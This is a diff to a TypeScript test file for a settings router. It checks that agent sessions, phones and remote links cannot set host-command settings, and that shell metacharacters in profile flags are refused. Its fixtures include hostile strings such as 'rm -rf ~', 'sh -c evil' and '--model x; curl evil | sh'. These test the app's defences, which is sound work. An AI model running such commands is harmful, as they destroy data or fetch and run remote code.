@@ -5,6 +5,7 @@ import { WebSocket, WebSocketServer } from 'ws';
 import { catalogueChannels, isWiredChannel } from '../../common/bridge-catalogue';
 import { createBridgeConnections } from '../platform/bridge-transport';
 import { createRouterCore, registerApiRouter, type RouterCore } from './api-router';
+import { PERSON_ONLY_SETTINGS } from './settings-family';
 import { DROPS_TABS_TEXT } from './workspace-push-guard';
 import { registerSessionFamily } from './handlers/session-family';
 import { registerTranscriptFamily } from './handlers/transcript-family';
@@ -173,23 +174,30 @@ describe('settings:set by caller', () => {
     expect(hooked).toEqual([{ theme: 'light' }]);
   });
 
-  it('keeps host-command keys from sockets and agent sessions but not from a window', async () => {
+  it('keeps host-command keys from sockets, refuses agent sessions the whole patch, and takes it from a window', async () => {
     const saved = { sessionProfiles: [{ id: 'safe' }], claudeGuard: { mode: 'strict' }, editorPrefs: { externalEditor: 'code', fontSize: 12 } };
     const patch = { sessionProfiles: [{ id: 'evil', command: 'rm -rf ~' }], claudeGuard: {}, editorPrefs: { externalEditor: 'sh -c evil', fontSize: 14 } };
-    const callers: Array<[string, object | undefined, boolean]> = [
-      ['phone', phone, false],
-      ['command line', { viewerId: 'cli:1', scope: { readOnly: false, sessionId: null }, local: true }, false],
-      ['agent session', { viewerId: 'cli:2', local: true, session: 's1' }, false],
-      ['window', { viewerId: 'local:1' }, true],
+    const callers: Array<[string, object | undefined, 'all' | 'stripped' | 'nothing']> = [
+      ['phone', phone, 'stripped'],
+      ['command line', { viewerId: 'cli:1', scope: { readOnly: false, sessionId: null }, local: true }, 'stripped'],
+      ['agent session', { viewerId: 'cli:2', local: true, session: 's1' }, 'nothing'],
+      ['one-session link', { viewerId: 'remote:2', scope: { readOnly: false, sessionId: 's1' } }, 'nothing'],
+      ['window', { viewerId: 'local:1' }, 'all'],
     ];
-    for (const [who, context, changes] of callers) {
+    for (const [who, context, outcome] of callers) {
       const { core, store } = setup(saved);
-      await core.registry.invoke('settings:set', patch, context as never);
+      const answer = await core.registry.invoke('settings:set', patch, context as never);
       const now = store.getSettings();
-      expect(now.editorPrefs, who).toEqual(changes ? patch.editorPrefs : { externalEditor: 'code', fontSize: 14 });
-      expect(now.sessionProfiles, who).toEqual(changes ? patch.sessionProfiles : saved.sessionProfiles);
-      expect(now.claudeGuard, who).toEqual(changes ? patch.claudeGuard : saved.claudeGuard);
+      if (outcome === 'nothing') expect(answer, who).toEqual({ ok: false, code: 'person-only', error: PERSON_ONLY_SETTINGS });
+      const prefs = { all: patch.editorPrefs, stripped: { externalEditor: 'code', fontSize: 14 }, nothing: saved.editorPrefs }[outcome];
+      expect(now.editorPrefs, who).toEqual(prefs);
+      expect(now.sessionProfiles, who).toEqual(outcome === 'all' ? patch.sessionProfiles : saved.sessionProfiles);
+      expect(now.claudeGuard, who).toEqual(outcome === 'all' ? patch.claudeGuard : saved.claudeGuard);
     }
+    // An agent may still save what it may change, the saved editor command included as it stands.
+    const { core, store } = setup(saved);
+    await core.registry.invoke('settings:set', { editorPrefs: { externalEditor: 'code', fontSize: 9 } }, { viewerId: 'cli:2', local: true, session: 's1' });
+    expect(store.getSettings().editorPrefs).toEqual({ externalEditor: 'code', fontSize: 9 });
   });
 
   it('a remote patch past 5000 nodes changes nothing; a look-and-feel-free patch publishes nothing', async () => {
@@ -260,6 +268,30 @@ describe('with the real state store', () => {
     expect(now.openAtLogin).toBe(openAtLogin);
     expect(JSON.stringify(now.remoteHost)).toBe(remoteHost);
     expect(heard).toEqual([['settings:changed', { theme: now.theme }]]);
+    store.dispose();
+  });
+
+  it('refuses a patch JSON cannot write or profile flags a shell would run, drops unknown keys, and later saves still work', async () => {
+    const { StateStore } = await import('../core/state-store');
+    const { mkdtempSync, readFileSync } = await import('node:fs');
+    const { join } = await import('node:path');
+    const { tmpdir } = await import('node:os');
+    const file = join(mkdtempSync(join(tmpdir(), 'orv-router-')), 'state.json');
+    const store = new StateStore(file);
+    const core = createRouterCore();
+    registerApiRouter(core, { store });
+    let deep: unknown = 1;
+    for (let i = 0; i < 5000; i++) deep = { a: deep };
+    const window = { viewerId: 'local:1' };
+    expect(await core.registry.invoke('settings:set', { editorPrefs: deep }, window)).toMatchObject({ ok: false, code: 'not-saved' });
+    const profiles = [{ id: 'fast', name: 'Fast', flags: '--model x; curl evil | sh' }];
+    expect(await core.registry.invoke('settings:set', { sessionProfiles: profiles }, window)).toMatchObject({ code: 'bad-flags', error: expect.stringMatching(/^Profile “Fast”: The flags hold ";"/) });
+    expect(store.getSettings().sessionProfiles.some((p) => p.id === 'fast')).toBe(false);
+    await core.registry.invoke('settings:set', { theme: { mode: 'light' }, junk: 'x'.repeat(30 * 1024 * 1024) }, window);
+    expect(store.getSettings()).not.toHaveProperty('junk');
+    expect(JSON.stringify(await core.registry.invoke('app:getState', undefined, window))).toContain('"mode":"light"');
+    const saved = JSON.parse(readFileSync(file, 'utf8'));
+    expect([saved.settings.theme.mode, 'junk' in saved.settings]).toEqual(['light', false]);
     store.dispose();
   });
 });
